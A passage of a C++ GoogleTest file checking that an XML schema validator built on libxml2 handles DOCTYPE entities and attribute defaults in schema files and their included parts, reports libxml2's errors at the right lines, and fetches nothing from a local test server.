            const testsupport::Libxml2SchemaError judged = testsupport::Libxml2FirstSchemaError(c.folder, "m.xsd");
            ASSERT_TRUE(judged.caught) << "libxml2 takes the schema";
            ASSERT_EQ(judged.file, c.inPart ? "b.xsd" : "m.xsd") << "libxml2's own verdict";
            ASSERT_EQ(judged.line, c.line) << "libxml2's own verdict";
            reason = judged.message;
        }
        const std::string told = reason + " (line " + std::to_string(c.line) +
                                 (c.inPart ? " of \"" + (c.folder / "b.xsd").string() + "\")" : ")");
        const std::string out =
            dir.write((c.folder / "out.xml").lexically_relative(dir.path()).string(), noNamespaceDocument("m.xsd"))
                .string();
        CXmlValidator validator;
        EXPECT_FALSE(validator.ValidateFile(out));
        EXPECT_EQ(validator.GetParseError().reason, "Cannot read the schema \"m.xsd\": " + told);
    }
}

// A part that uses an entity its DOCTYPE declares is refused (libxml2 gets
// it without its DOCTYPE), as the schema itself is: in the same words, at
// the same line (where the entity stands as written), with the part named
// by its path.
TEST_F(XmlValidationLoaderTest, APartUsingAnEntityOfItsDoctypeIsRefusedAsTheSchemaWouldBe)
{
    const testsupport::DoctypeEntityParts laid =
        testsupport::LayDoctypeEntityParts(dir.path() / "Donn\xC3\xA9" "es du caf\xC3\xA9 & 50% #1");
    auto reasonOf = [&](const std::filesystem::path& folder) {
        CXmlValidator validator;
        EXPECT_FALSE(validator.ValidateFile(
            dir.write((folder / "out.xml").lexically_relative(dir.path()).string(), noNamespaceDocument("m.xsd"))
                .string()));
        return validator.GetParseError().reason;
    };
    const std::string own = reasonOf(laid.main);
    const std::string line = " (line " + std::to_string(laid.line) + ")";
    ASSERT_GT(own.size(), line.size()) << own;
    ASSERT_EQ(own.substr(own.size() - line.size()), line) << own;
    for (const testsupport::SchemaPartFault& c : laid.parts) {
        SCOPED_TRACE(c.what);
        EXPECT_EQ(reasonOf(c.folder), own.substr(0, own.size() - 1) + " of \"" + (c.folder / "b.xsd").string() + "\")");
    }
}

namespace {

// libxml2 names a part in its message as the schema names it ('b.xsd'); the
// check hands libxml2 the part by its file URL, by which it is then named.
std::string namedAsTheCheckHandsIt(std::string message, const std::filesystem::path& folder)
{
    const std::string part = "'b.xsd'";
    const std::string native = (folder / "b.xsd").string();
    const std::string url =
        QUrl::fromLocalFile(QString::fromUtf8(native.data(), static_cast<qsizetype>(native.size())))
            .toString(QUrl::FullyEncoded)
            .toStdString();
    if (const std::size_t at = message.find(part); at != std::string::npos)
        message.replace(at, part.size(), "'" + url + "'");
    return message;
}

// The export's check of each instance of each case of a table of schema
// documents with a DOCTYPE: the verdict libxml2's own reading of the files as
// written gives, a fault in the schema or its part in libxml2's words at
// libxml2's line, and the program's own words where the row says it refuses
// the document (libxml2's own reading not asked where its compile may crash).
void ExpectCheckedAsLibxml2ReadsTheFilesAsWritten(const testsupport::DoctypeSubsetTable& table)
{
    for (const testsupport::DoctypeSubsetCase& c : table.cases) {
        SCOPED_TRACE(c.what);
        const testsupport::DoctypeSubsetRow& row = table.rows[c.row];
        const bool refused = !row.refusedAs.empty();
        const testsupport::Libxml2AsWritten judged = refused && row.alone == testsupport::Libxml2Alone::NotRun
                                                         ? testsupport::Libxml2AsWritten{}
                                                         : testsupport::Libxml2ReadsAsWritten(c);
        const std::string document = c.inPart ? "b.xsd" : "m.xsd";
        // libxml2's own verdicts, as the row means them.
        if (refused && row.alone == testsupport::Libxml2Alone::Takes) {
            EXPECT_TRUE(judged.taken) << "libxml2 alone takes it: " << judged.first.message;
        } else if (!row.fault.empty() && (!refused || row.alone == testsupport::Libxml2Alone::Refuses)) {
            EXPECT_FALSE(judged.taken) << "libxml2's own verdict";
            EXPECT_EQ(judged.first.file, document) << "libxml2's own verdict";
            EXPECT_TRUE(judged.first.line == c.line || judged.first.line == c.lineEnds)
                << "libxml2's own verdict: line " << judged.first.line << ", " << judged.first.message;
        } else if (!refused) {
            EXPECT_TRUE(judged.taken) << "libxml2's own verdict: " << judged.first.message;
            for (std::size_t i = 0; judged.taken && i < c.instances.size(); ++i)
                EXPECT_EQ(judged.valid[i], row.instances[i].second)
                    << "libxml2's own verdict of " << row.instances[i].first;
        }
        // The program's reason where it refuses the schema: its own words,
        // or libxml2's first error.
        std::string refusal;
        if (refused)
            refusal = testsupport::ToldAsTheProgramTellsIt(row.refusedAs, c.line, document, c);
        else if (!judged.taken)
            refusal = testsupport::ToldAsTheProgramTellsIt(namedAsTheCheckHandsIt(judged.first.message, c.folder),
                                                           judged.first.line, judged.first.file.string(), c);
        for (std::size_t i = 0; i < c.instances.size(); ++i) {
            SCOPED_TRACE(row.instances[i].first);
            CXmlValidator validator;
            const bool told = validator.ValidateFile((c.folder / c.instances[i]).string());
            const std::string& reason = validator.GetParseError().reason;
            if (!refusal.empty()) {
                EXPECT_FALSE(told);
                EXPECT_EQ(reason, "Cannot read the schema \"m.xsd\": " + refusal);
                continue;
            }
            EXPECT_EQ(told, judged.valid[i]) << reason;
            // Not valid, it is the instance at fault, not the schema.
            if (!told) {
                EXPECT_EQ(reason.rfind("Cannot read the schema", 0), std::string::npos) << reason;
            }
        }
    }
}

} // namespace

// A schema document's DOCTYPE keeps for libxml2 what its subset declares of
// the document (a namespace declaration an ATTLIST defaults, a value that an
// attribute type normalizes), whatever the encoding, and every line stays
// where it was written: the export's check of each instance gives the
// verdict libxml2's own reading of the files as written gives, and a fault
// in the schema or its part in libxml2's words at libxml2's line (past bytes
// its encoding does not decode after the root). A document using an entity
// its DOCTYPE declares is refused at the use, which libxml2 alone takes; one
// with a byte that does not decode within it at the byte, in the program's
// words; one whose DOCTYPE defaults an attribute of a schema element before
// libxml2 compiles it. Each row of the table laid out as the schema and as a part it
// includes, imports or redefines, in a folder whose name holds a blank, "&",
// "%", "#" and letters beyond ASCII.
TEST_F(XmlValidationLoaderTest, ASchemaDocumentsDoctypeIsReadAsLibxml2ReadsTheFileAsWritten)
{
    ExpectCheckedAsLibxml2ReadsTheFilesAsWritten(
        testsupport::LayDoctypeSubsetSchemas(dir.path() / "Donn\xC3\xA9" "es du caf\xC3\xA9 & 50% #1"));
}

// A default a schema document's DOCTYPE gives an attribute of an element of
// the XML Schema namespace, which an element of that name does not write, is
// refused before libxml2 compiles the schema, at the first such element,
// naming the attribute and the element as written, and nothing is fetched
// from where such a default points; a namespace declaration defaulted, a
// default every element of the name overrides, one of a foreign element, or
// of no default at all, leaves the schema read as libxml2 reads the files as
// written.
TEST_F(XmlValidationLoaderTest, ADoctypeDefaultOfASchemaElementsAttributeIsRefused)
{
    testsupport::LocalHttpServer elsewhere({});
    ExpectCheckedAsLibxml2ReadsTheFilesAsWritten(testsupport::LayDoctypeDefaultSchemas(
        dir.path() / "Donn\xC3\xA9" "es du caf\xC3\xA9 & 50% #1", elsewhere.url("")));
    EXPECT_EQ(elsewhere.requests(), std::vector<std::string>{});
}
